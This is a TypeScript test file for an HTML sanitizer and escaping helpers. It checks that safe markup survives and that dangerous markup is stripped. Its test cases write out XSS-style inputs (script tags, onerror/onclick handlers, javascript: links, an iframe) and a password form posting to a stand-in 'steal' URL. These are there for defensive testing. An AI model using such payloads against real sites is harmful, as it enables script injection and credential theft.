import { escapeMarkup } from './escape-markup';
import { markupToText, sanitizeServerMarkup } from './markup-sanitizer';

/** The sanitised markup parsed again, to look at what would reach the page. */
function parsed(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = sanitizeServerMarkup(html);
  return holder;
}

describe('sanitizeServerMarkup', () => {
  it('keeps formatting, inline styles, links, images, tables and SVG', () => {
    const result = parsed(
      '<p class="kivo-red" style="font-weight: bold"><b>Text</b> <a href="https://t.example/d">d</a></p>' +
        '<img src="https://t.example/p.png" alt="p"><table><tr><td>cell</td></tr></table>' +
        '<svg viewBox="0 0 10 10"><circle cx="5" cy="5" r="4" fill="blue"/></svg>',
    );

    expect(result.querySelector('p')?.getAttribute('style')).toBe('font-weight: bold');
    expect(result.querySelector('p b')?.textContent).toBe('Text');
    expect(result.querySelector('a')?.getAttribute('href')).toBe('https://t.example/d');
    expect(result.querySelector('img')?.getAttribute('src')).toBe('https://t.example/p.png');
    expect(result.querySelector('table td')?.textContent).toBe('cell');
    expect(result.querySelector('svg circle')?.getAttribute('fill')).toBe('blue');
  });

  it.each([
    ['a script element', '<p>a</p><script>alert(1)</script>', 'script'],
    ['an event handler', '<img src="x" onerror="alert(1)">', '[onerror]'],
    ['a handler inside SVG', '<svg><rect onclick="alert(1)" width="5"/></svg>', '[onclick]'],
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '[href]'],
    [
      'a javascript: link in SVG',
      '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
      'a[href], a[*|href]',
    ],
    ['a frame', '<iframe src="https://elsewhere.example"></iframe>', 'iframe'],
    [
      'a password form that posts elsewhere',
      '<form action="https://elsewhere.example/steal" method="post"><input type="password" name="p"><button>Login</button></form>',
      'form, input, button, [action]',
    ],
    ['a selection', '<select><option>a</option></select>', 'select'],
    ['a text area', '<textarea>x</textarea>', 'textarea'],
    ['a style sheet', '<style>ion-app { display: none }</style><p>x</p>', 'style'],
    [
      'a form address on another element',
      '<a formaction="https://x.example">x</a>',
      '[formaction]',
    ],
  ])('removes %s', (_what, html, selector) => {
    expect(parsed(html).querySelector(selector)).toBeNull();
  });

  it('keeps an ordinary link', () => {
    expect(
      parsed('<a href="https://tenant.example/doc">doc</a>')
        .querySelector('a')
        ?.getAttribute('href'),
    ).toBe('https://tenant.example/doc');
  });
});

describe('escapeMarkup and markupToText', () => {
  it('escapes every character with a meaning in markup', () => {
    expect(escapeMarkup(`<a href="x">Tom & Jerry's</a>`)).toBe(
      '&lt;a href=&quot;x&quot;&gt;Tom &amp; Jerry&#39;s&lt;/a&gt;',
    );
  });

  it('gives the visible text without styles or scripts', () => {
    expect(markupToText('<style>p{}</style><p>One</p><script>x()</script><p>a &lt; b</p>')).toBe(
      'Onea < b',
    );
  });
});
